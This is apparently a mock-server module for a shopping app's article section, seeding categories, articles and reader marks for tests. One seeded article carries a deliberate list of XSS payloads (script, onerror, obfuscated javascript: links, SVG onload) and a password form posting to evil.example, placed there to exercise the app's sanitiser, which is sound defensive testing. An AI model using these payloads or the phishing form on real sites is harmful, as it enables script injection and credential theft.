// The academy's server: banners, the top articles, the categories with their paged articles, and
// each article with the reader's mark ("有用" or "还行", once per user). Some bodies carry hostile
// markup, as a careless editor or an attacker might paste it, for the app's sanitiser to meet.
// Reading works without a session, marking needs one.
import { controls, defineHandlers, defineState, fail, ok, page, type FakeUser } from '../core'
import { seedPic } from '../data/catalogue'

export interface SeedArticle {
  id: number
  categoryId: number
  title: string
  name: string
  viewCnt: number
  remark: string
  /** the cover, one of the seed article pictures */
  cover: number
  timeLable: string
  /** the body; "{origin}" stands for the server's origin */
  content: string
  /** readers other than the seed users who found it useful */
  usefulCnt: number
}

export const CATEGORY_SEED = [
  { id: 1, name: '新手指引' },
  { id: 2, name: '玩法攻略' },
  { id: 3, name: '好物推荐' },
  { id: 4, name: '生活提案' },
  { id: 5, name: '安全须知' },
]

const picture = (n: number) => `<img src="{origin}${seedPic(`article/${((n - 1) % 6) + 1}.svg`)}" alt="">`

const body = (lead: string, n: number) =>
  [
    `<p>${lead}</p>`,
    picture(n),
    '<h3>要点一览</h3>',
    '<ul><li>先看清活动规则与开奖时间</li><li>量力而行，理性参与</li><li>有疑问随时联系在线客服</li></ul>',
    '<p>很多朋友第一次参与时会担心“买了却没中”。其实每位参与者都能拿到红包，没买中的订单还可以选择“买中为止”，系统会自动帮你继续参与，直到买中为止。</p>',
    '<p>红包金额由服务器随机决定，到账后可以在“我的—收益钱包”里查看，满足条件即可提现到绑定的银行卡。</p>',
    picture(n + 1),
    '<p>如果在使用中遇到任何问题，可以在“我的—在线客服”里找到我们，工作时间内一般十分钟内就会回复。</p>',
    '<p style="color:#7100fe;font-weight:700">祝你玩得开心，好运连连！</p>',
  ].join('')

/** Markup that must never run or lead anywhere but the web: each line one way of trying. */
export const HOSTILE_BODY = [
  '<p>警惕陌生链接，保护账户安全。以下内容来自外部投稿，已按平台规范展示。</p>',
  '<script>window.__hostile = "script"</script>',
  '<img src="x" onerror="window.__hostile = \'onerror\'">',
  '<IMG SRC="{origin}/seed/article/2.svg" ONLOAD="window.__hostile = \'upper\'">',
  '<p><a href="javascript:window.__hostile=\'link\'">点此领取红包</a></p>',
  '<p><a href=" jav&#x09;ascript:window.__hostile=\'spaced\'">点此查看详情</a></p>',
  '<p><a href="https://help.velmora.example/safety">了解更多安全知识</a></p>',
  '<iframe src="javascript:window.__hostile=\'frame\'"></iframe>',
  '<svg onload="window.__hostile = \'svg\'"><circle r="4"></circle></svg>',
  '<form action="https://evil.example/steal"><input name="password" placeholder="输入支付密码"></form>',
  '<div style="position:fixed;inset:0;z-index:9999;background:url(javascript:alert(1))">遮罩</div>',
  '<p title="&quot;&gt;&lt;img src=x onerror=window.__hostile=1&gt;">官方不会索要验证码</p>',
].join('')

const LEADS = [
  '第一次来到Velmora？这篇文章带你三分钟了解商城的玩法与规则。',
  '活动开奖全部由服务器完成，结果公开透明，人人都有红包。',
  '我们从上千件好物里挑出口碑最好的几件，附上真实使用感受。',
  '换个思路收纳，小空间也能住得舒服。',
  '账户安全无小事，这几件事一定要知道。',
]

const TITLES: Record<number, string[]> = {
  1: ['新手必看：三分钟玩转猜我在哪，红包这样拿', '第一次下单：从选购到收货全流程', '活跃值是什么？一文看懂', '自提仓库使用指南'],
  2: [
    '看谁买中背后的幸运规则，一次讲清楚',
    '买中为止怎么选更划算',
    '人人必买专区的开奖时间表',
    '红包提现到账时间说明',
    '二十一人房间的座位怎么选',
    '猜我在哪：三个杯子里的小熊',
    '活动次数用完了怎么办',
    '为什么我的房间还没开奖',
    '活动订单的发货说明',
    '邀请好友一起玩的三种方式',
    '每日签到的连续奖励',
    '任务中心的隐藏福利',
    '红包入账后去哪里看',
  ],
  3: ['这个春天值得入手的 10 件好物清单', '通勤党的降噪耳机横评', '百元内的桌面小物推荐'],
  4: ['小户型收纳改造：一个周末焕新出租屋', '敏感肌的换季护肤，从温和洁面开始', '十五分钟快手早餐，全麦吐司的五种吃法'],
  5: ['防骗指南：这些“客服”都是假的'],
}

const NAMES: Record<number, string> = { 1: 'Velmora学院', 2: '玩法研究所', 3: '好物编辑部', 4: '生活提案', 5: '安全中心' }

// the articles the home and the hot feed know keep their ids: 79 and 101 to 105; review mode
// shows 79 for 136; the safety article carries the hostile markup
const FIXED_IDS: Record<string, number> = {
  '1/0': 79,
  '1/1': 136,
  '2/0': 101,
  '3/0': 102,
  '4/0': 103,
  '4/1': 104,
  '4/2': 105,
  '5/0': 190,
}

// the covers the home shows for the same articles
const COVERS: Record<number, number> = { 79: 1, 101: 2, 102: 3, 103: 4, 104: 5, 105: 6 }

function seedArticles(): SeedArticle[] {
  const list: SeedArticle[] = []
  let next = 140
  for (const category of CATEGORY_SEED) {
    TITLES[category.id].forEach((title, index) => {
      const id = FIXED_IDS[`${category.id}/${index}`] ?? next++
      const n = list.length + 1
      list.push({
        id,
        categoryId: category.id,
        title,
        name: NAMES[category.id],
        viewCnt: Math.max(1, 130 - n * 7),
        remark: LEADS[category.id - 1],
        cover: COVERS[id] ?? ((n - 1) % 6) + 1,
        timeLable: `2026-0${(n % 9) + 1}-1${n % 10} 10:00`,
        content: category.id === 5 ? HOSTILE_BODY : body(LEADS[category.id - 1], n),
        usefulCnt: 20 + ((n * 17) % 300),
      })
    })
  }
  return list
}

/** The articles as first laid; the hot feed's most-read ones come from here too. */
export const ARTICLE_SEED = seedArticles()

/** An article as the lists carry it. */
export const articleCard = (article: SeedArticle) => ({
  id: article.id,
  img: seedPic(`article/${article.cover}.svg`),
  title: article.title,
  name: article.name,
  viewCnt: article.viewCnt,
  remark: article.remark,
})

export const instituteState = defineState(() => ({
  articles: ARTICLE_SEED.map((article) => ({ ...article })),
  categories: CATEGORY_SEED.map((category) => ({ ...category })),
  banners: [
    { img: seedPic('banner/3.svg'), type: 1, module: 0 },
    { img: seedPic('banner/7.svg'), type: 0, module: 0 },
  ],
  top: [79, 101, 102],
  /** user id → article id → 1 (useful) / -1 (so-so) */
  marks: new Map<number, Map<number, 1 | -1>>(),
}))

const marksOf = (user: FakeUser | null) => {
  if (!user) return new Map<number, 1 | -1>()
  const all = instituteState().marks
  if (!all.has(user.id)) all.set(user.id, new Map())
  return all.get(user.id)!
}

const findArticle = (id: unknown) => instituteState().articles.find((article) => article.id === Number(id))

function usefulCount(article: SeedArticle): number {
  let count = article.usefulCnt
  for (const marks of instituteState().marks.values()) if (marks.get(article.id) === 1) count += 1
  return count
}

function mark(user: FakeUser | null, id: unknown, value: 1 | -1) {
  const article = findArticle(id)
  if (!article) return fail('文章不存在')
  const marks = marksOf(user)
  if (marks.has(article.id)) return fail('您已经评价过了')
  marks.set(article.id, value)
  return ok(null)
}

defineHandlers(
  {
    '/clientapi/institute/selectInstituteAdvertising': () => ok(instituteState().banners),
    '/clientapi/institute/selectInstituteTop': () =>
      ok(
        instituteState()
          .top.map(findArticle)
          .filter((article): article is SeedArticle => Boolean(article))
          .map(articleCard),
      ),
    '/clientapi/institute/selectCategoryName': () => ok(instituteState().categories),
    '/clientapi/institute/selectCategory': ({ body }) =>
      ok(
        page(
          instituteState()
            .articles.filter((article) => article.categoryId === Number(body.id))
            .map(articleCard),
          body,
        ),
      ),
    '/clientapi/institute/selectInstituteDetails': ({ body, user, origin }) => {
      const article = findArticle(body.id)
      if (!article) return fail('文章不存在')
      return ok({
        title: article.title,
        name: article.name,
        viewCnt: article.viewCnt,
        content: article.content.replaceAll('{origin}', origin),
        timeLable: article.timeLable,
        def: marksOf(user).get(article.id) ?? 0,
        usefulCnt: usefulCount(article),
      })
    },
  },
  { auth: false },
)

defineHandlers({
  '/clientapi/institute/createUseful': ({ body, user }) => mark(user, body.id, 1),
  '/clientapi/institute/createViable': ({ body, user }) => mark(user, body.id, -1),
})

// /__fake/instituteSetup {categories?: [{id, name}], empty?: boolean}: shapes the academy for a test
Object.assign(controls, {
  instituteSetup(args: { categories?: Array<{ id: number; name: string }>; empty?: boolean } = {}) {
    const state = instituteState()
    if (args.categories) state.categories = args.categories.map((category) => ({ ...category }))
    if (args.empty) {
      state.articles = []
      state.categories = []
      state.banners = []
      state.top = []
    }
  },
})
